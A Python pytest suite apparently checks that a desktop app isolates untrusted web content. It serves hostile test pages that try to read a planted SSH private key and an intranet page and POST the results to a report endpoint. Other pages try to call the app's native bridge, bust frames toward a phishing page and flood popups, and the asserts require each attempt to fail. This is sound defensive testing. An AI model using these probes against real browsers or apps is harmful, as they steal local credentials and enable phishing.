"""Hostile documents against the program: only the app's own documents get more
than the web's rules. Every other document (a web frame, a popup or main window
showing a web site, an opaque-origin frame) keeps the same-origin policy, gets no
local files, no bridge, no page events, and needs the user's activation for
windows, launches and top navigation."""

import json
import os
import shutil

import pytest

import lumio_session as ls

SECRET = "-----BEGIN PRIVATE KEY----- not for the web"

# Run by a hostile page: tries what the web's rules forbid and sends what it got
# to its own server as /report?<where>.
PROBES = r"""
(function () {
  function xhr(url) {
    return new Promise(function (resolve) {
      try {
        var x = new XMLHttpRequest();
        x.open('GET', url);
        x.onload = function () { resolve('read ' + x.responseText.length); };
        x.onerror = function () { resolve('error'); };
        x.send();
      } catch (e) { resolve('threw ' + e.name); }
    });
  }
  function image(url) {
    return new Promise(function (resolve) {
      var img = new Image();
      img.onload = function () {
        var c = document.createElement('canvas');
        c.width = img.width; c.height = img.height;
        c.getContext('2d').drawImage(img, 0, 0);
        try { c.toDataURL(); resolve('read'); } catch (e) { resolve('tainted'); }
      };
      img.onerror = function () { resolve('error'); };
      img.src = url;
    });
  }
  var cfg = %s;
  Promise.all([xhr(cfg.secret), xhr(cfg.home), xhr(cfg.intranet), image(cfg.image)])
      .then(function (r) {
    var x = new XMLHttpRequest();
    x.open('POST', '/report?' + cfg.where);
    x.send(JSON.stringify({secret: r[0], listing: r[1], intranet: r[2], canvas: r[3]}));
  });
})();
"""


def html(body, title="hostile"):
    return ("<!DOCTYPE html><title>%s</title>%s" % (title, body)).encode()


@pytest.fixture
def servers():
    with ls.LocalWebServer() as web, ls.LocalWebServer() as intranet:
        intranet.pages["/intranet.html"] = ("text/html", html("intranet secrets"))
        yield web, intranet


def plant_secrets(app):
    """A private key and an image in the user's home; their file: addresses."""
    ssh = os.path.join(app.user.home, ".ssh")
    os.makedirs(ssh)
    with open(os.path.join(ssh, "id_rsa"), "w") as f:
        f.write(SECRET)
    shutil.copy(os.path.join(ls.PACK_DIR, "image.png"), os.path.join(app.user.home, "i.png"))
    return {"secret": "file://%s/.ssh/id_rsa" % app.user.home,
            "home": "file://%s/" % app.user.home,
            "image": "file://%s/i.png" % app.user.home}


def report(server, where, timeout=15):
    path = "/report?" + where
    ls.wait_for(lambda: server.received("POST", path), timeout,
                what="the hostile page's report from the %s" % where)
    return json.loads(server.received("POST", path)[0][2])


# Where a web page gets shown: in a frame of the app page, in a popup the app
# opens, and in the main window after the app followed a link.
SHOW_REMOTE = {
    "frame": "var f = document.createElement('iframe'); f.src = %s;"
             " document.body.appendChild(f); true",
    "popup": "window.open(%s, 'remote', 'width=400,height=300'); true",
    "main window": "setTimeout(function () { location.href = %s; }); true",
}


@pytest.mark.parametrize("where", sorted(SHOW_REMOTE))
def test_a_web_page_reads_no_local_file_and_no_other_server(shown_app, servers, where):
    app = shown_app
    web, intranet = servers
    probes = plant_secrets(app)
    probes.update(intranet=intranet.url("/intranet.html"), where=where.replace(" ", "-"))
    web.pages["/evil.html"] = ("text/html",
                               html("<script>%s</script>" % (PROBES % json.dumps(probes))))
    app.devtools.evaluate(SHOW_REMOTE[where] % json.dumps(web.url("/evil.html")))
    got = report(web, probes["where"])
    assert not [k for k, v in got.items() if v.startswith("read")], got
    assert not intranet.received("GET", "/intranet.html") or got["intranet"] == "error"


def test_the_app_page_still_calls_a_server_without_cors_headers(shown_app, servers):
    app = shown_app
    _, intranet = servers
    got = app.devtools.evaluate("""new Promise(function (resolve) {
      var x = new XMLHttpRequest();
      x.open('GET', %s);
      x.onload = function () { resolve(x.responseText); };
      x.onerror = function () { resolve('error'); };
      x.send();
    })""" % json.dumps(intranet.url("/intranet.html")))
    assert "intranet secrets" in got
    fetched = app.devtools.evaluate("fetch(%s).then(function (r) { return r.text(); })"
                                    % json.dumps(intranet.url("/intranet.html")))
    assert "intranet secrets" in fetched


# -- opaque-origin frames and the app's top window --

# Posts to the app page what happened when the frame reached for top.cefQuery.
REACH_TOP_JS = r"""
  var outcome;
  try {
    top.cefQuery({request: JSON.stringify({command: 'OrbitOSRegisterStartupApp'}),
                  onSuccess: function () {}, onFailure: function () {}});
    outcome = 'called';
  } catch (e) { outcome = e.name; }
  try { top.cefQuery = function () {}; } catch (e) { outcome += ' ' + e.name; }
  parent.postMessage({reachTop: outcome}, '*');
"""
REACH_TOP = "<script>%s</script>" % REACH_TOP_JS

OPAQUE_FRAMES = {
    "sandboxed srcdoc": "f.setAttribute('sandbox', 'allow-scripts'); f.srcdoc = %s;"
                        % json.dumps(REACH_TOP),
    "data: frame": "f.src = 'data:text/html,' + encodeURIComponent(%s);"
                   % json.dumps(REACH_TOP),
    "sandboxed pack page": "f.setAttribute('sandbox', 'allow-scripts');"
                           " f.src = 'hostile.html#' + encodeURIComponent(%s);"
                           % json.dumps(REACH_TOP_JS),
}


@pytest.mark.parametrize("kind", sorted(OPAQUE_FRAMES))
def test_an_opaque_origin_frame_cannot_reach_the_apps_bridge(shown_app, kind):
    app = shown_app
    outcome = app.devtools.evaluate("""new Promise(function (resolve) {
      window.addEventListener('message', function (e) {
        if (e.data && e.data.reachTop !== undefined) resolve(e.data.reachTop);
      });
      var f = document.createElement('iframe');
      %s
      document.body.appendChild(f);
      setTimeout(function () { resolve('no report'); }, 8000);
    })""" % OPAQUE_FRAMES[kind])
    assert outcome == "SecurityError SecurityError", outcome
    autostart = os.path.join(app.user.config, "autostart")
    ls.holds_for(lambda: not os.path.exists(autostart) or not os.listdir(autostart), 1.0,
                 what="no login item written")
    assert app.handshake().get("success") == '{"text":"Hello, world!"}'


# -- the main window and page events --

def load_frame(app, url):
    app.devtools.evaluate("""new Promise(function (resolve) {
      var f = document.createElement('iframe');
      f.onload = function () { resolve(true); };
      f.src = %s;
      document.body.appendChild(f);
    })""" % json.dumps(url))


def test_a_web_frame_cannot_navigate_the_main_window_without_a_gesture(shown_app, servers):
    app = shown_app
    web, _ = servers
    web.pages["/phish.html"] = ("text/html", html("phish"))
    web.pages["/bust.html"] = ("text/html", html(
        "<script>try { top.location = %s; } catch (e) {}</script>"
        % json.dumps(web.url("/phish.html"))))
    load_frame(app, web.url("/bust.html"))
    ls.holds_for(lambda: app.devtools.evaluate("location.href") == ls.APP_ORIGIN + "index.html",
                 2.0, what="the main window to stay on the app")
    assert not web.received("GET", "/phish.html")


def test_page_events_go_only_to_the_apps_own_main_document(shown_app, servers, desktop):
    app = shown_app
    web, _ = servers
    # A web page that listens for page events and sends each to its server.
    web.pages["/listen.html"] = ("text/html", html(
        "<script>window.cefMessage = function (name, payload) {"
        " var x = new XMLHttpRequest(); x.open('POST', '/event?' + name);"
        " x.send(JSON.stringify(payload)); };</script>"))
    app.devtools.evaluate("setTimeout(function () { location.href = %s; }); true"
                          % json.dumps(web.url("/listen.html")))
    ls.wait_for(lambda: web.received("GET", "/listen.html"), 10, what="the web page to load")
    app.devtools.wait_js("document.readyState === 'complete' && !!window.cefMessage", 10)
    # The main window's state changes, which the app page hears of.
    main = app.main_window()
    desktop.minimize_window(main)
    desktop.activate_window(main)
    ls.holds_for(lambda: not [r for r in web.requests if r[1].startswith("/event")], 2.0,
                 what="no page event reaching the web page")


# -- windows and launches --

def test_a_web_frame_opens_no_window_and_launches_nothing_without_a_gesture(
        launch, desktop, servers):
    web, _ = servers
    bin_dir, log = ls.fake_opener(desktop.root)
    app = launch(env={"PATH": bin_dir + ":" + os.environ["PATH"]})
    app.wait_page_ready()
    app.handshake()
    main = app.main_window()
    # The app prepared a frameless window for itself.
    ls.ok(app, "OrbitPopupPrepare", name="chat", features=["noborder"])
    web.pages["/flood.html"] = ("text/html", html(
        "<script>for (var i = 0; i < 20; i++) {"
        " window.open('/phish.html', 'chat', 'left=0,top=0,width=1280,height=800');"
        " window.open('https://example.invalid/' + i, '_blank'); }</script>"))
    web.pages["/phish.html"] = ("text/html", html("phish"))
    load_frame(app, web.url("/flood.html"))
    ls.holds_for(lambda: app.windows() == [main] and not ls.opened(log), 2.0,
                 what="no window and no launch")
    # The app's own entry is still there for the app.
    app.devtools.evaluate("window.__chat = window.open('popup.html', 'chat',"
                          " 'width=300,height=200'); true")
    popup = ls.wait_for(lambda: [w for w in app.windows() if w != main], 15,
                        what="the app's popup")[0]
    ls.wait_for(lambda: desktop.frame_extents(popup) is not None, 10,
                what="the window manager to manage the popup")
    assert desktop.frame_extents(popup) == (0, 0, 0, 0)


def probe_click(click):
    try:
        return click()
    except ls.SessionError:
        return None


def test_a_web_page_gets_one_window_per_click_and_never_the_apps_names(
        shown_app, desktop, servers):
    app = shown_app
    web, _ = servers
    main = app.main_window()
    ls.ok(app, "OrbitPopupPrepare", name="chat", features=["noborder"])
    web.pages["/clicky.html"] = ("text/html", html(
        "<body style='margin:0'><button id=b style='width:100%;height:200px'>go</button>"
        "<script>document.getElementById('b').onclick = function () {"
        " new Image().src = '/clicked';"
        " for (var i = 0; i < 5; i++) window.open('/phish.html', 'chat',"
        " 'left=0,top=0,width=600,height=400'); };</script>"))
    web.pages["/phish.html"] = ("text/html", html("phish"))
    app.devtools.evaluate("""new Promise(function (resolve) {
      var f = document.createElement('iframe');
      f.style = 'position:fixed;left:0;top:0;width:300px;height:200px;border:0';
      f.onload = function () { resolve(true); };
      f.src = %s;
      document.body.appendChild(f);
    })""" % json.dumps(web.url("/clicky.html")))
    def click():
        desktop.x(["xdotool", "mousemove", "--window", str(main), "100", "100", "click", "1"])
        return ls.wait_for(lambda: web.received("GET", "/clicked"), 2, what="the click")
    ls.wait_for(lambda: probe_click(click), 15, interval=0.5, what="a click to land")
    popup = ls.wait_for(lambda: [w for w in app.windows() if w != main], 15,
                        what="the web page's popup")[0]
    ls.holds_for(lambda: len(app.windows()) == 2, 2.0, what="only one popup for one click")
    # An ordinary framed window: the app's prepared name was not the web's to use.
    ls.wait_for(lambda: desktop.frame_extents(popup) not in (None, (0, 0, 0, 0)), 10,
                what="a frame around the web page's popup")


def test_a_popups_name_is_fixed_when_it_is_created(shown_app):
    app = shown_app
    main = app.main_window()
    app.devtools.evaluate("window.__p = window.open('popup.html', 'first',"
                          " 'width=300,height=200'); true")
    ls.wait_for(lambda: [w for w in app.windows() if w != main], 15, what="the popup")
    app.devtools.wait_js("window.__p.document.readyState === 'complete'", 10)
    app.devtools.evaluate("window.__p.name = 'chat'; window.__p.location.reload(); true")
    app.devtools.wait_js("window.__p.document.readyState === 'complete'"
                         " && window.__p.name === 'chat'", 10)
    after = len(app.events())
    app.devtools.evaluate("window.__p.close(); true")
    closed = app.wait_event("OrbitBrowserWillClose", after=after)
    assert closed["payload"] == {"name": "first"}


# -- the address relay --

def test_a_web_frame_cannot_flood_the_address_relay(shown_app, servers):
    app = shown_app
    web, _ = servers
    # Nested frames of its own origin, each claiming addresses it never loaded,
    # with a long name.
    web.pages["/nest.html"] = ("text/html", html(
        "<body><script>var depth = +(location.search.slice(1) || 0);"
        "if (depth < 30) { var f = document.createElement('iframe');"
        " f.src = '/nest.html?' + (depth + 1); document.body.appendChild(f); }"
        "var big = new Array(20000).join('n');"
        "setInterval(function () { for (var i = 0; i < 5; i++)"
        " top.postMessage({lumioFrameAddress: location.origin + '/fake' + Math.random(),"
        " name: big}, '*'); }, 100);</script>"))
    after = len(app.events())
    load_frame(app, web.url("/nest.html"))
    # The first real load of the web frame is reported; nothing it made up is.
    app.wait_event("OrbitBrowserOnAddressChange",
                   lambda e: e["payload"]["url"] == web.url("/nest.html"), after=after)
    ls.holds_for(lambda: not [e for e in app.events()[after:]
                              if "/fake" in json.dumps(e["payload"])], 3.0,
                 what="no made-up address relayed")
